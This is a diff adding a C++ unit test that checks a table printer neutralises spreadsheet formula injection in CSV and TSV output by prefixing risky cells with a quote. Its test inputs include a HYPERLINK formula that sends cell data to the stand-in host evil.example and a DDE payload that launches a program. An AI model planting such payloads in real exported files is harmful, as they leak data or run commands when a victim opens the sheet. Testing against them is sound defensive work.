@@ -88,6 +88,59 @@ TEST(TableRows, CsvAndTsvQuoting) {
     }
 }
 
+// Text cells that a spreadsheet would run get a leading quote in CSV and TSV, unless raw cells
+// are asked for; numbers, booleans and JSON are never changed, nor the header.
+TEST(TableRows, CellsThatCannotRun) {
+    struct Case {
+        std::string in;
+        std::string out;
+    };
+    const Case cells[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"\tTAB", "'\tTAB"},
+        {"\rCR", "'\rCR"},
+        {"", ""},
+        {"plain", "plain"},
+        {"a=b", "a=b"},
+        {"'quoted", "'quoted"},
+        {" =spaced", " =spaced"},
+    };
+    for (const Case& c : cells) {
+        SCOPED_TRACE(c.in);
+        EXPECT_EQ(InertCell(c.in), c.out);
+    }
+    const nlohmann::ordered_json object = {
+        {"path", "=1+1"}, {"fileSize", -5}, {"dll", false}, {"key", "-q"}, {"installer", "@x"}};
+    const std::vector<std::string> columns = {"path", "fileSize", "dll", "key", "installer"};
+    struct Form {
+        OutputFormat format;
+        bool raw;
+        std::string out;
+    };
+    const Form forms[] = {
+        {OutputFormat::Csv, false, "path,fileSize,dll,key,installer\r\n'=1+1,-5,false,'-q,'@x\r\n"},
+        {OutputFormat::Tsv, false,
+         "path\tfileSize\tdll\tkey\tinstaller\n'=1+1\t-5\tfalse\t'-q\t'@x\n"},
+        {OutputFormat::Csv, true, "path,fileSize,dll,key,installer\r\n=1+1,-5,false,-q,@x\r\n"},
+        {OutputFormat::Tsv, true, "path\tfileSize\tdll\tkey\tinstaller\n=1+1\t-5\tfalse\t-q\t@x\n"},
+    };
+    for (const Form& form : forms) {
+        SCOPED_TRACE(form.raw);
+        std::ostringstream out;
+        PrinterOptions options{columns, true};
+        options.rawCells = form.raw;
+        const auto printer = MakePrinter(form.format, out, options);
+        printer->Begin();
+        printer->Print(Outcome{}, object);
+        printer->End();
+        EXPECT_EQ(out.str(), form.out);
+    }
+}
+
 TEST(Cells, ValuesByDottedKey) {
     const nlohmann::ordered_json object = {
         {"path", "a.exe"},
